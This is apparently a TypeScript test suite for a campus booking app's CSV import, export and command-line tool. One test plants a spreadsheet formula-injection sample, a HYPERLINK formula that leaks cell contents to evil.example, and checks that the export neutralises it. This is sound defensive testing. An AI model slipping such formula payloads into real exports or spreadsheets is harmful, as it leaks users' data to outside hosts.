      assert.equal(res.statusCode, 201, res.body);
    }
    const out = mkdtempSync(path.join(tmpdir(), 'vetrona-export-'));
    t.after(() => rmSync(out, { recursive: true, force: true }));
    await exportCampus(source.app.db, out);

    const target = await emptyServer(t);
    // The exported folder goes in exactly as written, so it must be readable by the importer
    // without errors, including the two bookings that did not come from a timetable.
    const reimport = await importCampus(target.app.db, out, options(target.app));
    assert.deepEqual(reimport.errors, []);
    // Gives the target's people the same password, so that the same logins can be used on both
    // servers.
    await target.app.db
      .updateTable('users')
      .set({ password_hash: await hashPassword('segreta-1') })
      .execute();
    const day = (d: number) => secondsOf(2027, 3, d);
    // The ids 1 and 2 are written out for both servers, so the comparison also needs the export to
    // list rows in an order that gives them the same ids when imported into empty tables. The
    // position in this list matters too: index 12 is the day view of 22 March.
    const urls = [
      '/api/zone',
      '/api/zone/1/aree',
      '/api/aree/1/rooms',
      '/api/aree/1/slots',
      '/api/rooms/1',
      '/api/rooms/2',
      `/api/docenti/${TEACHER_CF}/attivita`,
      '/api/attivita/4S002/eventi',
      '/api/eventi?docente=bellandi',
      ...[1, 8, 15, 22, 29].map(
        (d) => `/api/bookings?areaId=1&roomId=0&date=${day(d)}&page=1&perPage=50`,
      ),
      `/api/bookings?date=${day(22)}&page=1&perPage=10&cf=${TEACHER_CF}`,
    ];
    const answers = async (built: typeof source, who: string) => {
      // Both servers answer as of 30 March 2027 at noon, so whatever depends on the current time
      // cannot differ between them.
      built.clock.current = new Date(2027, 2, 30, 12);
      const session = await login(built.app, who, 'segreta-1');
      // Promise.all returns results in the order of urls, not of completion, which keeps index 12
      // pointing at the same request.
      return Promise.all(
        urls.map(async (url) => {
          const res = await built.app.inject({ url, headers: { cookie: session.cookie } });
          return [res.statusCode, res.json()];
        }),
      );
    };
    for (const who of ['g.ferraresi@uni.example', 'm.conti@studenti.uni.example']) {
      const expected = await answers(source, who);
      const teacherPass = who.startsWith('g.');
      // Only the teacher must get status 200 from all the routes. For the student it is enough
      // that both servers give the same status and body.
      if (teacherPass) assert.ok(expected.every(([status]) => status === 200));
      // Guards against comparing two empty answers: 22 March holds the two timetable lessons, the
      // app's booking and the one waiting for approval.
      assert.equal(expected[12][1].bookings.length, 4, "the day with the app's bookings");
      assert.deepEqual(await answers(target, who), expected, who);
    }

    // The managers survive the trip, so the same person may decide on the same area.
    assert.deepEqual(await managedBy(source.app, 'm.bellandi@uni.example', 'segreta-1'), [
      'Palazzo Verde',
    ]);
    assert.deepEqual(await managedBy(target.app, 'm.bellandi@uni.example', 'segreta-1'), [
      'Palazzo Verde',
    ]);

    // The report goes into the export folder after the target has already read it, so it cannot
    // affect the import above.
    const report = path.join(out, 'report.csv');
    // Both end dates are included: two lessons on 8 March, none on the closed 15 March, and on 22
    // March two lessons plus the app's two bookings, which makes six.
    assert.equal(
      await exportBookings(source.app.db, report, { from: '2027-03-08', to: '2027-03-22' }),
      6,
    );
    const lines = readFileSync(report, 'utf8').trim().split('\n');
    assert.equal(
      lines[0],
      'day,start,end,area,room,teacher,teacher_name,teaching,teaching_name,event,event_name,type,description,state,notice',
    );
    // The booking waiting for approval is exported as well, marked in the state column. The
    // trailing comma is the empty notice column.
    assert.ok(
      lines.includes(
        `2027-03-22,11:00,12:00,Palazzo Verde,Aula Due,${TEACHER_CF},Giulia Ferraresi,4S001,Basi di dati,400101,Basi di dati - Teoria,S,Ricevimento,pending,`,
      ),
      lines.join('\n'),
    );
  });
});

describe('campus round trip', () => {
  test('series, notices and booking numbers come back, cells a spreadsheet would run stay text, and export, import, export gives the same files', async (t) => {
    const source = await emptyServer(t);
    source.clock.current = new Date(2027, 1, 20, 9);
    await importCampus(source.app.db, folder(t, CAMPUS), options(source.app));
    await source.app.db
      .updateTable('users')
      .set({ password_hash: await hashPassword('segreta-1') })
      .execute();
    const teacher = await login(source.app, 'g.ferraresi@uni.example', 'segreta-1');
    const room = await source.app.db
      .selectFrom('rooms')
      .select(['id', 'area_id'])
      .where('name', '=', 'Aula Due')
      .executeTakeFirstOrThrow();
    const send = async (
      method: 'POST' | 'PUT' | 'PATCH' | 'DELETE',
      url: string,
      payload?: object,
    ) => {
      const res = await source.app.inject({
        method,
        url,
        payload,
        headers: { cookie: teacher.cookie },
      });
      assert.ok(res.statusCode < 300, `${method} ${url}: ${res.body}`);
      return res.body ? res.json() : null;
    };
    // Tuesdays and Thursdays of March at 14:00, described by someone who hoped for a spreadsheet.
    const formula = '=HYPERLINK("http://evil.example/?d="&B2&C2,"Dettagli")';
    const lesson = (change: object) =>
      lessonRequest(teacher.cf, room, {
        startSlot: 840,
        endSlot: 960,
        description: formula,
        ...change,
      });
    const series = await send('POST', '/api/bookings/series', {
      ...lesson({ day: 2 }),
      repeat: { weekdays: [2, 4], until: { day: 25, month: 3, year: 2027 } },
    });
    const dates = (series.dates as Array<{ day: number; bookingId?: number }>).filter(
      (d) => d.bookingId !== undefined,
    );
    assert.equal(dates.length, 8);
    const idOn = (day: number) => dates.find((d) => d.day === day)!.bookingId!;
    // One date moves to another day and hour, one goes (leaving a gap in the numbers), two get
    // a notice; a booking of its own keeps a description already marked as text.
    await send(
      'PUT',
      `/api/bookings/${idOn(9)}`,
      lesson({ day: 10, startSlot: 900, endSlot: 1020 }),
    );
    await send('DELETE', `/api/bookings/${idOn(4)}`);
    await send('PATCH', `/api/bookings/${idOn(11)}`, { info: 'delay_15' });
    await send('PATCH', `/api/bookings/${idOn(16)}`, { info: 'delay_deleted' });
    await send('POST', '/api/bookings', lesson({ day: 12, description: "'=già testo" }));
    await source.app.db
      .updateTable('rooms')
      .set({ description: '+39 045 802 7000, @portineria' })
      .where('name', '=', 'Aula Uno')
      .execute();

    const bookings = (db: typeof source.app.db) =>
      db
        .selectFrom('bookings')
        .select([
          'id',
          'day',
          'start_min',
          'room_id',
          'description',
          'info',
          'series_id',
          'series_day',
          'series_position',
          'series_total',
        ])
        .orderBy('id')
        .execute();
    const seriesOf = (db: typeof source.app.db) =>
      db
        .selectFrom('booking_series')
        .select(['id', 'docente_cf', 'weekdays', 'start_min'])
        .orderBy('id')
        .execute();
    const before = await bookings(source.app.db);
    assert.equal(before.filter((b) => b.series_id !== null).length, 7);

    const first = mkdtempSync(path.join(tmpdir(), 'vetrona-export-'));
    const second = mkdtempSync(path.join(tmpdir(), 'vetrona-export-'));
    t.after(() => rmSync(first, { recursive: true, force: true }));
    t.after(() => rmSync(second, { recursive: true, force: true }));
    await exportCampus(source.app.db, first);
    await exportBookings(source.app.db, path.join(first, 'report.csv'), {
      from: '2027-03-01',
      to: '2027-03-31',
    });

    const target = await emptyServer(t);
    const imported = await importCampus(target.app.db, first, options(target.app));
    assert.deepEqual(imported.errors, []);
    assert.deepEqual(await bookings(target.app.db), before);
    assert.deepEqual(await seriesOf(target.app.db), await seriesOf(source.app.db));
    // Calendars subscribed to either database know every date by the same UID.
    const feedIdentities = async (built: typeof source) =>
      (await built.app.bookings.feed(teacher, '2027-03-01', '2027-03-31')).map(
        (b) => `${uidOf(b)} ${b.day} ${b.start_min}`,
      );
    const identities = await feedIdentities(source);
    assert.equal(identities.filter((uid) => uid.startsWith('series-')).length, 7);
    assert.deepEqual(await feedIdentities(target), identities);
    assert.equal(
      (
        await target.app.db
          .selectFrom('rooms')
          .select('description')
          .where('name', '=', 'Aula Uno')
          .executeTakeFirstOrThrow()
      ).description,
      '+39 045 802 7000, @portineria',
    );
    // Into the database it came from, and again into the new one, it changes nothing.
    for (const db of [source.app.db, target.app.db]) {
      const again = await importCampus(db, first, options(target.app));
      assert.ok(
        again.counts.every((c) => c.added + c.changed + c.removed === 0),
        JSON.stringify(again.counts),
      );
    }

    await exportCampus(target.app.db, second);
    await exportBookings(target.app.db, path.join(second, 'report.csv'), {
      from: '2027-03-01',
      to: '2027-03-31',
    });
    const files = readdirSync(first).sort();
    assert.deepEqual(readdirSync(second).sort(), files);
    for (const file of files) {
      const text = readFileSync(path.join(first, file));
      assert.deepEqual(readFileSync(path.join(second, file)), text, file);
      assert.ok(
        text.toString('utf8').startsWith('\uFEFF'),
        `${file} starts with a byte-order mark`,
      );
      const cells = text.toString('utf8').slice(1).split(/[,\n]/);
      assert.ok(
        cells.every((c) => !/^"?[=+\-@]/.test(c)),
        `${file}: no cell a spreadsheet runs`,
      );
    }
    const timetable = readFileSync(path.join(first, 'timetable.csv'), 'utf8');
    assert.ok(timetable.includes(`"'=HYPERLINK(""http://evil.example/?d=""&B2&C2`), timetable);
    assert.ok(timetable.includes(`''=già testo`), timetable);

    // The new database hands out numbers after those the import gave back.
    const saver = await target.app.db
      .updateTable('users')
      .set({ password_hash: await hashPassword('segreta-1') })
      .execute()
      .then(() => login(target.app, 'g.ferraresi@uni.example', 'segreta-1'));
    target.clock.current = source.clock.current;
    for (const [url, payload] of [
      ['/api/bookings', lesson({ day: 19 })],
      [
        '/api/bookings/series',
        {
          ...lesson({ day: 26, startSlot: 600, endSlot: 660 }),
          repeat: { weekdays: [5], until: { day: 9, month: 4, year: 2027 } },
        },
      ],
    ] as const) {
      const res = await target.app.inject({
        method: 'POST',
        url,
        payload,
        headers: { cookie: saver.cookie },
      });
      assert.equal(res.statusCode, 201, `${url}: ${res.body}`);
    }
  });
});

describe('campus command', () => {
  test('exit 0 with counts on stdout, 1 with the errors on stderr, 2 for wrong usage', async (t) => {
    const dir = mkdtempSync(path.join(tmpdir(), 'vetrona-campus-db-'));
    t.after(() => rmSync(dir, { recursive: true, force: true }));
    const database = engine === 'postgres' ? await freshDatabase(await clusterUrl()) : null;
    if (database) t.after(() => database.drop());
    const env = { ...process.env, VETRONA_DB: database?.url ?? path.join(dir, 'campus.sqlite') };
    const campus = (...args: string[]) =>
      run(process.execPath, ['--import', 'tsx', 'src/campus.ts', ...args], { env }).then(
        (r) => ({ code: 0, ...r }),
        (err: { code: number; stdout: string; stderr: string }) => err,
      );
    const good = folder(t, CAMPUS);
    const done = await campus('import', good);
    assert.equal(done.code, 0, done.stderr);
    assert.match(
      done.stdout,
      /^timetable\.csv\s+added 8 {2}changed 0 {2}unchanged 0 {2}removed 0$/m,
    );
    assert.match(done.stderr, /timetable\.csv: 8 added/);
    assert.match((await campus('import', good)).stdout, /Nothing to change/);

    const refused = await campus(
      'import',
      folder(t, { 'rooms.csv': 'area,name,capacity\nPalazzo Verde,Aula Tre,trenta\n' }),
    );
    assert.equal(refused.code, 1);
    assert.match(refused.stderr, /^rooms\.csv:2: capacity "trenta" is not a whole number$/m);
    assert.match(refused.stderr, /Nothing imported: 1 error\./);
    const rows = Array.from({ length: 150 }, (_, i) => `Palazzo Verde,Aula ${i},trenta`);
    const many = await campus(
      'import',
      folder(t, { 'rooms.csv': `area,name,capacity\n${rows.join('\n')}\n` }),
    );
    assert.equal(many.code, 1, many.stderr);
    assert.equal(many.stderr.match(/^rooms\.csv:\d+: capacity/gm)?.length, 100, many.stderr);
    assert.match(many.stderr, /^… and 50 more errors\nNothing imported: 150 errors\.$/m);

    for (const args of [
      [],
      ['import'],
      ['copy', good],
      ['export', good, '--prune'],
      ['import', good, '--nope'],
    ]) {
      assert.equal((await campus(...args)).code, 2, args.join(' '));
    }
    const out = path.join(dir, 'out');
    const exported = await campus('export', out, '--from', '2027-03-01', '--to', '2027-03-08');
    assert.equal(exported.code, 0, exported.stderr);
    assert.match(exported.stdout, /^bookings-2027-03-01-2027-03-08\.csv 4$/m);
  });
});

/** The command itself, as a separate process on the database `db` names. */
const campusCommand =
  (db: string) =>
  (...args: string[]): Promise<{ code: number; stdout: string; stderr: string }> =>
    run(process.execPath, ['--import', 'tsx', 'src/campus.ts', ...args], {
      env: { ...process.env, VETRONA_DB: db },
    }).then(
      (r) => ({ code: 0, ...r }),
      (err: { code: number; stdout: string; stderr: string }) => err,
    );

/** Another process that takes the file's write lock and lets it go `ms` after it has it. */
async function lockHeldElsewhere(file: string, ms: number): Promise<void> {
  const holder = spawn(
    process.execPath,
    [
      '-e',
      `const db = new (require('better-sqlite3'))(process.argv[1]);
       db.exec('begin immediate');
       process.stdout.write('held');
       setTimeout(() => db.exec('commit'), Number(process.argv[2]));`,
      file,
      String(ms),
    ],
    { stdio: ['ignore', 'pipe', 'inherit'] },
  );
  await once(holder.stdout, 'data');
}

/** A campus of the test's own with 3,000 more people, so that an import runs for a while. */
function largeCampus(): Record<string, string> {
  const people = Array.from({ length: 3000 }, (_, i) => {
    const birth = { year: 1950 + (i % 50), month: 1 + (Math.floor(i / 50) % 12), day: 1 };
    birth.day += Math.floor(i / 600);
    const cf = fiscalCode({
      name: 'Persona',
      surname: 'Prova',
      female: false,
      birth,
      place: 'L781',
    });
    return `${cf},p${i}@uni.example,Persona Prova ${i},student`;
  });
  return { ...CAMPUS, 'people.csv': `${CAMPUS['people.csv']}${people.join('\n')}\n` };
}

describe(
  'campus import beside a server on one SQLite file',
  { skip: engine !== 'sqlite' && 'runs in the SQLite pass' },
  () => {
    async function serverOnFile(t: TestContext) {
      const dir = mkdtempSync(path.join(tmpdir(), 'vetrona-campus-db-'));
      t.after(() => rmSync(dir, { recursive: true, force: true }));
      const file = path.join(dir, 'campus.sqlite');
      const built = await build(t, { VETRONA_DB: file, VETRONA_SEED: '0' });
      return { ...built, file };
    }

    test('an import waits for the write lock another program holds, and saves wait for the import', async (t) => {
      const { app, file } = await serverOnFile(t);
      // The lock is another's as the import begins, and still when its reads are done.
      await lockHeldElsewhere(file, 1000);
      const first = await importCampus(app.db, folder(t, largeCampus()), options(app));
      assert.ok(first.ok, first.errors.join('\n'));

      await app.db
        .updateTable('users')
        .set({ password_hash: await hashPassword('segreta-1') })
        .where('cf', '=', OTHER_TEACHER_CF)
        .execute();
      const teacher = await login(app, 'm.bellandi@uni.example', 'segreta-1');
      const room = await app.db
        .selectFrom('rooms')
        .select(['id', 'area_id'])
        .where('name', '=', 'Aula Due')
        .executeTakeFirstOrThrow();
      // Saves one after the other while the command imports the campus again, with one lesson
      // changed: each save waits while the import holds the lock, and the import for each save.
      let importing = true;
      const imported = campusCommand(file)(
        'import',
        folder(t, {
          ...largeCampus(),
          'timetable.csv': CAMPUS['timetable.csv']!.replace(
            'Porta il libro, grazie',
            'Porta il libro',
          ),
        }),
      ).finally(() => (importing = false));
      const answers: number[] = [];
      for (let i = 0; importing; i++) {
        const saved = await app.inject({
          method: 'POST',
          url: '/api/bookings',
          headers: { cookie: teacher.cookie },
          payload: lessonRequest(teacher.cf, room, {
            attivita: '4S002',
            evento: '400201',
            day: 11 + (i % 18),
            startSlot: 720 + 30 * Math.floor(i / 18),
            endSlot: 750 + 30 * Math.floor(i / 18),
          }),
        });
        answers.push(saved.statusCode);
      }
      const done = await imported;
      assert.equal(done.code, 0, done.stderr);
      assert.match(done.stdout, /^timetable\.csv\s+added 0 {2}changed 4 /m);
      assert.ok(answers.includes(201), answers.join());
      assert.deepEqual(
        answers.filter((status) => status >= 500),
        [],
      );
    });

    test('a lock held past the wait stops the command with exit 3 and its own message, and nothing is written', async (t) => {
      const { app, file } = await serverOnFile(t);
      const other = new SQLite(file);
      t.after(() => other.close());
      other.exec('begin immediate');
      let locked;
      try {
        locked = await campusCommand(file)('import', folder(t, CAMPUS));
      } finally {
        other.exec('rollback');
      }
      assert.equal(locked.code, 3, locked.stderr);
      assert.match(
        locked.stderr,
        /^Stopped: another program held the database's write lock for 5 seconds; nothing was written\. Run the command again\.$/m,
      );
      const zones = await app.db.selectFrom('zones').select('name').execute();
      assert.deepEqual(zones, []);
    });
  },
);
